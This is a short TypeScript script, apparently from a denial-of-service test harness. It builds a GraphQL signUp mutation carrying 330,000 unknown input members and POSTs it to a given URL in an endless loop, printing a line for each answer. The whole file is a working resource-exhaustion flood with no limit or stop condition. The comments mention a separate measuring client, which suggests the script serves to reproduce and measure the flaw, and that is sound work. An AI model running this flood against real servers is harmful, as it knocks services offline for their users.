// Sends requests of 330,000 unknown members to the GraphQL address given, one after another,
// until it is stopped, with a line for each answer: run in a process of its own, so that its
// sending costs the measuring client nothing.
const url = process.argv[2];

const members = Array.from({ length: 330_000 }, (_, n) => `"m${n}":0`).join(',');
const flood = Buffer.from(
  `{"query":"mutation ($u: SignUpInput!) { signUp(user: $u) { _id } }","variables":{"u":{${members}}}}`,
);

async function send(): Promise<void> {
  for (;;) {
    const response = await fetch(url, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: flood,
    });
    await response.text();
    process.stdout.write('answered\n');
  }
}

void send();
